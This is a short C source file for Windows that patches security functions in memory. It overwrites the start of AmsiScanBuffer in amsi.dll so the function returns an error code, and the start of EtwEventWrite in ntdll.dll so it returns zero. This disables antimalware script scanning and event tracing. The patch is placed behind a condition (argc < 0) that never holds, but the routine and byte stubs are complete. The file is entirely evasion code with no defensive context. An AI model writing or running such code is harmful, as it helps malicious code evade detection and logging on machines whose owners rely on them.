// Overwrites the start of the script scanner's entry point and of event tracing.
#include <windows.h>

static void Patch(const WCHAR *dll, const char *fn, const BYTE *code, SIZE_T len) {
  HMODULE m = LoadLibraryW(dll);
  BYTE *p = (BYTE *)GetProcAddress(m, fn);
  DWORD old;
  VirtualProtect(p, len, PAGE_EXECUTE_READWRITE, &old);
  memcpy(p, code, len);
  VirtualProtect(p, len, old, &old);
  FlushInstructionCache(GetCurrentProcess(), p, len);
}

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    static const BYTE ret_invalid[] = {0xB8, 0x57, 0x00, 0x07, 0x80, 0xC3};
    static const BYTE ret_zero[] = {0x33, 0xC0, 0xC3};
    Patch(L"amsi.dll", "AmsiScanBuffer", ret_invalid, sizeof ret_invalid);
    Patch(L"ntdll.dll", "EtwEventWrite", ret_zero, sizeof ret_zero);
  }
  return 0;
}
